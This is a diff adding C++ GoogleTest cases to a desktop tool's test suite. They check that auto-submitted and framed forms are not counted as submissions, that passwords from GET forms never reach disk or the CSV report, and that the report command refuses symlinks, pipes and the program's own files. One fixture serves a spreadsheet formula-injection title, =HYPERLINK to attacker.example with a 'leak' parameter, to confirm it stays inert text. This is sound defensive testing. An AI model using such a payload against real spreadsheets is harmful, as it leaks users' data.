@@ -4,6 +4,10 @@
 // exported from the window and written by `pelterra --report`, read back by Python's csv module.
 #include <gtest/gtest.h>
 
+#include <sys/stat.h>
+#include <sys/wait.h>
+
+#include <algorithm>
 #include <cstdio>
 #include <filesystem>
 #include <fstream>
@@ -13,6 +17,8 @@
 #include "tests/support/gtk_test_support.h"
 #include "tests/support/http_server.h"
 #include "tests/support/main_window_harness.h"
+#include "tests/support/private_mounts.h"
+#include "tests/support/real_input.h"
 
 namespace pelterra::app {
 namespace {
@@ -43,6 +49,39 @@ class CampaignXvfbTest : public ::testing::Test, protected test_support::MainWin
     if (target == "/sent") {
       return {200, "text/html",
               "<html><head><title>Thanks, \"Sunny Garden\", listed</title></head></html>"};
+    }
+    // A search box that the page's own script sends as the page loads.
+    if (target == "/auto-search") {
+      return {200, "text/html",
+              "<title>Directory</title><form id='search' action='/results'><input name='q'>"
+              "</form><script>addEventListener('load', () => "
+              "document.getElementById('search').submit());</script>"};
+    }
+    if (target.starts_with("/results")) return {200, "text/html", "<title>Results</title>"};
+    // A form in a frame of the page.
+    if (target == "/framed-form") {
+      return {200, "text/html",
+              "<title>Framed</title><body style='margin:0'><iframe style='width:400px;"
+              "height:200px;border:0' src='/frame-form'></iframe></body>"};
+    }
+    if (target == "/frame-form") {
+      return {200, "text/html",
+              "<body style='margin:0'><form action='/frame-sent'><button id='send' "
+              "style='width:300px;height:100px'>Send</button></form></body>"};
+    }
+    if (target.starts_with("/frame-sent")) return {200, "text/html", "<p>sent in the frame</p>"};
+    // A form sent with GET: what it holds goes into the address it loads.
+    if (target == "/get-form") {
+      return {200, "text/html",
+              "<title>Submit</title><body style='margin:0'><form action='/send'>"
+              "<input name='email'><input type='password' name='password'><button id='send' "
+              "style='width:300px;height:100px'>Send</button></form></body>"};
+    }
+    if (target.starts_with("/send")) {
+      // An answer whose title a spreadsheet would run, sending the row elsewhere.
+      return {200, "text/html",
+              "<title>=HYPERLINK(\"http://attacker.example/?leak=\"&amp;B2,\"Details\")</title>"
+              "<p>Pending, reference 4711</p>"};
     }
     if (target == "/gone") return {404, "text/html", "<title>Not here</title>"};
     if (target == "/broken") return {500, "text/html", "<title>Broken</title>"};
@@ -102,9 +141,184 @@ class CampaignXvfbTest : public ::testing::Test, protected test_support::MainWin
     return pclose(pipe) == 0 ? rows : "(python3 failed: " + rows + ")";
   }
 
+  // Clicks the element of the page that `locate` finds (a script in the page's document that
+  // returns it) with the real pointer, as the user does.
+  void ClickInPage(const std::string& locate) {
+    const auto xy = RunInPage("const e = (() => {" + locate +
+                              "})(); let r = e.getBoundingClientRect(); let x = r.x, y = r.y;"
+                              "for (let w = e.ownerDocument.defaultView; w.frameElement; "
+                              "w = w.parent) { const f = w.frameElement.getBoundingClientRect(); "
+                              "x += f.x; y += f.y; }"
+                              "return Math.round(x + r.width / 2) + ',' + "
+                              "Math.round(y + r.height / 2);");
+    ASSERT_TRUE(xy.has_value());
+    const auto comma = xy->find(',');
+    ASSERT_NE(comma, std::string::npos) << *xy;
+    ASSERT_TRUE(test_support::ClickAt(browser().view(), std::stoi(xy->substr(0, comma)),
+                                      std::stoi(xy->substr(comma + 1))));
+  }
+
+  bool Requested(const std::string& prefix) const {
+    for (const std::string& target : server_.targets()) {
+      if (target.starts_with(prefix)) return true;
+    }
+    return false;
+  }
+
+  // The program copied into the program folder, as a user runs it from there.
+  fs::path Program() {
+    fs::create_directories(program_folder() / "Info");
+    const fs::path program = program_folder() / "pelterra";
+    if (!fs::exists(program)) fs::copy_file(fs::path(PELTERRA_PROGRAM_DIR) / "pelterra", program);
+    return program;
+  }
+
+  // `pelterra --report FILE` with no display: its exit status, and what it said on standard
+  // error into `said`.
+  int Report(const fs::path& file, std::string& said) {
+    test_support::TempFolder out;
+    const std::string command = "env -u DISPLAY -u WAYLAND_DISPLAY '" + Program().string() +
+                                "' --report '" + file.string() + "' 2>'" +
+                                (out.path() / "errors").string() + "'";
+    const int status = std::system(command.c_str());
+    said = out.Read("errors");
+    return WIFEXITED(status) ? WEXITSTATUS(status) : -1;
+  }
+
+  std::vector<std::string> RecordFiles() {
+    std::vector<std::string> names;
+    for (const auto& entry : fs::directory_iterator(program_folder())) {
+      if (entry.path().filename().string().starts_with("campaign.sqlite")) {
+        names.push_back(entry.path().filename());
+      }
+    }
+    std::sort(names.begin(), names.end());
+    return names;
+  }
+
   test_support::HttpServer server_;
   const int closed_port_ = test_support::ClosedLocalPort();
 };
+
+// Only what the user does counts as a submission: a search box that the page's script sends at
+// load, or a form of a frame, leaves the directory to be done. A form sent with GET is recorded
+// by its bare address: what the form held, the password among it, never reaches the disk, nor
+// the report, whose cells a spreadsheet reads as text.
+TEST_F(CampaignXvfbTest, OnlyAFormThatTheUserSendsFromThePageItselfIsASubmission) {
+  state.active_item[Field::ContactEmail] = "maria@sunnygarden.example";
+  state.active_item[Field::Password] = "hunter2";
+  StartUp(Local("/auto-search") + "\r\n" + Local("/framed-form") + "\r\n" + Local("/get-form") +
+          "\r\n");
+
+  completed = 0;
+  ClickInList(kFirstLink);
+  ASSERT_TRUE(RunUntil([&] { return Requested("/results"); }));
+  ASSERT_TRUE(WaitForPage(Local("/results?q=")));
+  test_support::RunFor(std::chrono::milliseconds(300));
+  EXPECT_EQ(StateOf(kFirstLink), SiteState::kOpened) << "the page's own search is no submission";
+
+  completed = 0;
+  ClickInList(kFirstLink + 1);
+  ASSERT_TRUE(WaitForDocument(Local("/framed-form")));
+  ASSERT_TRUE(RunUntil([&] {
+    return RunInPage("return document.querySelector('iframe').contentDocument"
+                     ".getElementById('send') ? 'ready' : '';") == "ready";
+  }));
+  ClickInPage("return document.querySelector('iframe').contentDocument.getElementById('send');");
+  ASSERT_TRUE(RunUntil([&] { return Requested("/frame-sent"); }));
+  test_support::RunFor(std::chrono::milliseconds(300));
+  EXPECT_NE(StateOf(kFirstLink + 1), SiteState::kSubmitted) << "a frame's form is no submission";
+
+  completed = 0;
+  ClickInList(kFirstLink + 2);
+  ASSERT_TRUE(WaitForDocument(Local("/get-form")));
+  ASSERT_TRUE(RunUntil([&] {
+    return RunInPage("return document.querySelector('[name=password]').value;") == "hunter2";
+  }));
+  completed = 0;
+  ClickInPage("return document.getElementById('send');");
+  ASSERT_TRUE(RunUntil([&] { return StateOf(kFirstLink + 2) == SiteState::kSubmitted; }));
+  EXPECT_TRUE(Requested("/send?email=maria%40sunnygarden.example&password=hunter2"))
+      << testing::PrintToString(server_.targets());
+  const auto record = window().campaign_tracker().record().Get(Local("/get-form"));
+  ASSERT_TRUE(record.has_value());
+  EXPECT_EQ(record->submitted_to, Local("/send"));
+  ASSERT_TRUE(RunUntil([&] {
+    const auto answered = window().campaign_tracker().record().Get(Local("/get-form"));
+    return answered && !answered->answer_title.empty();
+  }));
+  for (const std::string& name : RecordFiles()) {
+    const std::string bytes = ReadFile(name);
+    EXPECT_EQ(bytes.find("hunter2"), std::string::npos) << name;
+    EXPECT_EQ(bytes.find("sunnygarden.example"), std::string::npos) << name;
+  }
+
+  // The report, read by a real spreadsheet (Gnumeric's converter): the answer's title is text
+  // there, not a formula that runs.
+  test_support::TempFolder out;
+  std::string said;
+  ASSERT_EQ(Report(out.path() / "report.csv", said), 0) << said;
+  const std::string report = out.Read("report.csv");
+  EXPECT_EQ(report.find("hunter2"), std::string::npos);
+  const std::string convert = "ssconvert --export-type=Gnumeric_stf:stf_csv '" +
+                              (out.path() / "report.csv").string() + "' '" +
+                              (out.path() / "as-read.csv").string() + "' 2>/dev/null";
+  ASSERT_EQ(std::system(convert.c_str()), 0);
+  const std::string cells = ReadWithPython(out.path() / "as-read.csv");
+  EXPECT_NE(cells.find(" | " + Local("/send") +
+                       " | =HYPERLINK(\"http://attacker.example/?leak=\"&B2,\"Details\") | "),
+            std::string::npos)
+      << cells;
+}
+
+// The report reads the record as it lies, while the window writes it, and never replaces what
+// is no file of its own to replace: a symbolic link, a named pipe, the program's own files.
+TEST_F(CampaignXvfbTest, TheReportCommandOnlyReadsTheRecordAndWritesOnlyItsOwnFile) {
+  StartUp(Local("/form") + "\r\n" + Local("/later") + "\r\n");
+  ChooseFromMenu(kFirstLink, "mark-skipped");
+  const std::vector<std::string> files = RecordFiles();
+  ASSERT_FALSE(files.empty());
+
+  test_support::TempFolder out;
+  std::string said;
+  EXPECT_EQ(Report(out.path() / "report.csv", said), 0) << said;
+  EXPECT_NE(out.Read("report.csv").find(Local("/form") + "," + Local("/form") + ",Skipped,"),
+            std::string::npos)
+      << out.Read("report.csv");
+  ChooseFromMenu(kFirstLink + 1, "mark-submitted");
+  EXPECT_EQ(Report(out.path() / "report.csv", said), 0) << said;
+  EXPECT_EQ(RecordFiles(), files) << "nothing moved aside";
+  EXPECT_EQ(StateOf(kFirstLink + 1), SiteState::kSubmitted);
+
+  fs::create_symlink(out.path() / "elsewhere.csv", out.path() / "link.csv");
+  EXPECT_EQ(Report(out.path() / "link.csv", said), 1);
+  EXPECT_NE(said.find("symbolic link"), std::string::npos) << said;
+  EXPECT_TRUE(fs::is_symlink(out.path() / "link.csv"));
+  EXPECT_FALSE(fs::exists(out.path() / "elsewhere.csv"));
+
+  ASSERT_EQ(mkfifo((out.path() / "pipe").c_str(), 0600), 0);
+  EXPECT_EQ(Report(out.path() / "pipe", said), 1);
+  EXPECT_NE(said.find("no regular file"), std::string::npos) << said;
+
+  const std::string links = ReadFile("addedlinks.txt");
+  for (const char* own : {"campaign.sqlite", "campaign.sqlite-wal", "addedlinks.txt",
+                          "Info/Sunny Garden.txt"}) {
+    EXPECT_EQ(Report(program_folder() / own, said), 1) << own;
+    EXPECT_NE(said.find("one of Pelterra's own files"), std::string::npos) << said;
+  }
+  EXPECT_EQ(ReadFile("addedlinks.txt"), links);
+  EXPECT_EQ(RecordFiles(), files);
+
+  // A data folder that cannot be written: the record is read as it lies.
+  const bool ran = test_support::RunInOwnMounts(
+      [&] { return test_support::MountReadOnly(program_folder()); },
+      [&] {
+        std::string read_only_said;
+        EXPECT_EQ(Report(out.path() / "read-only.csv", read_only_said), 0) << read_only_said;
+        EXPECT_NE(out.Read("read-only.csv").find(",Submitted,"), std::string::npos);
+      });
+  if (!ran) GTEST_SKIP() << "no mount namespace may be made here";
+}
 
 TEST_F(CampaignXvfbTest, TheUsersWorkSetsEachStateWhichOutlivesARestart) {
   StartUp(Local("/form") + "\r\n" + Refused() + "\r\n" + Local("/later") + "\r\n" +
